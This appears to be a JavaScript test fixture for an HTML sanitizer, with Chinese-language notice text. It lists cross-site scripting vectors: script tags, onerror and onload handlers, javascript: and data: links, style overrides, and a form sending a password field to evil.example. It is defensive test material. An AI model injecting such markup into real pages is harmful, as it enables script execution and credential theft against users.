// A notice as a hostile server might send it: every way markup could run code, load a frame,
// submit a form or restyle the page, beside the text and links that must survive.
export const HOSTILE_MARKUP = [
  '<p id="kept">通知正文<b>重要</b></p>',
  '<script>window.__hostile = "script"</script>',
  '<img src="x.png" onerror="window.__hostile = \'onerror\'">',
  '<a id="js" href="javascript:window.__hostile=\'javascript\'">脚本链接</a>',
  '<a id="data" href="data:text/html,<script>parent.__hostile=1</script>">数据链接</a>',
  '<iframe src="about:blank" onload="window.__hostile=\'iframe\'"></iframe>',
  '<svg onload="window.__hostile=\'svg\'"><circle r="5"/></svg>',
  '<math><mi>x</mi></math>',
  '<style>body { display: none }</style>',
  '<p style="position:fixed;inset:0;background:red">盖住</p>',
  '<form action="https://evil.example/"><input name="pwd"><button>提交</button></form>',
  '<object data="x.swf"></object><embed src="x.swf">',
  '<a id="out" href="https://example.com/notice">外部链接</a>',
  '<a id="relative-link" href="notice/7">相对链接</a>',
  '<a id="mail-link" href="mailto:desk@example.com">邮件</a>',
].join('')
